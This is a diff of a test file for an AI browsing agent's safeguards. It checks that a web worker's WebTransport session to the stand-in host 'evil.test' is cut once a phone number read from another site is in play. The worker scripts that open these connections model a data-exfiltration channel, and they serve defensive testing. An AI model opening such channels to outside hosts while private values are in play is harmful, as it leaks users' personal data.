@@ -16,6 +16,7 @@ const MAKE: Record<string, string> = {
   // a worker has WebTransport only once its script arrived
   worker: "const w = new Worker(URL.createObjectURL(new Blob([\"try { new WebTransport('https://evil.test:1/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); }\"]))); return await new Promise((r) => { w.onmessage = (e) => r(String(e.data)); })",
 };
+const EARLY = "onmessage = () => { try { new WebTransport('https://evil.test:1/wt').closed.catch(() => {}); postMessage('만듦'); } catch (e) { postMessage(e.name); } };";
 before(async () => {
   rig = await startToolRig({
     'other.test/card': html('연락처', `<p>담당자 연락처 ${TEL}</p>`),
@@ -23,6 +24,12 @@ before(async () => {
     'shop.test/peer': html('연결', `<input aria-label="번호" id="n" value="${TEL}">${Object.keys(MAKE).map((k) => `<button id="${k}">${k} 연결 만들기</button>`).join('')}<p id="out">대기</p>
       <script>const on = { ${Object.entries(MAKE).map(([k, js]) => `${k}: async () => { ${js} }`).join(', ')} };
       for (const [k, f] of Object.entries(on)) document.getElementById(k).onclick = () => f().then((t) => { out.textContent = t; }, (e) => { out.textContent = e.name; }).catch(() => {});</script>`),
+    // a worker the page starts as it loads, before the card in its frame is read
+    ...Object.fromEntries(['', '-alone'].map((k) => [`shop.test/early${k}`, html('연결', `<button id="go">worker 연결 만들기</button><p id="out">대기</p>
+      <script>${k ? '' : "const f = document.createElement('iframe'); f.src = 'http://other.test:' + location.port + '/card'; document.body.append(f);"}
+      const w = new Worker(URL.createObjectURL(new Blob([${JSON.stringify(EARLY)}])));
+      w.onmessage = (e) => { out.textContent = String(e.data); };
+      go.onclick = () => w.postMessage('go');</script>`)])),
   }, { secure: ['shop'] });
 });
 after(() => rig.dispose());
@@ -52,5 +59,25 @@ describe('peer connections and WebTransport while a value is in play', () => {
       if (!refused) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
       assert.deepEqual([pressed.status, pressed.why], ['refused', 'carries_private'], JSON.stringify(pressed));
       assert.deepEqual([blocks[0]?.type, blocks[0]?.channel, blocks[0]?.checked, blocks[0]?.from], [id === 'transport' || id === 'worker' ? 'WebTransport' : 'WebRTC', 'peer', false, ['other.test']], JSON.stringify(blocks));
+    });
+});
+
+describe('a worker started before a value came into play', () => {
+  // [case, page, refused]
+  const cases: Array<[string, string, boolean]> = [
+    ['its WebTransport session is cut once a value read elsewhere is in play', '/early', true],
+    ['its WebTransport session is made with none in play', '/early-alone', false],
+  ];
+  for (const [name, path, refused] of cases)
+    test(name, async () => {
+      let pressed: Value = {};
+      let blocks: Array<Record<string, unknown>> = [];
+      await rig.run(['카드 글을 메모에 옮겨 줘'], async (r) => {
+        const page = await r.call('browse_open', { url: rig.site.url('shop', path) });
+        pressed = await r.press(page, /^\d+ .*worker 연결 만들기/);
+        blocks = r.lines.filter((l) => l.hook === 'onBlock').map((l) => l.info);
+      });
+      if (!refused) return assert.deepEqual([pressed.status, pressed['새글'], blocks], ['ok', '만듦', []], JSON.stringify(pressed));
+      assert.deepEqual([pressed.status, pressed.why, blocks[0]?.type, blocks[0]?.from], ['refused', 'carries_private', 'WebTransport', ['other.test']], JSON.stringify([pressed, blocks]));
     });
 });
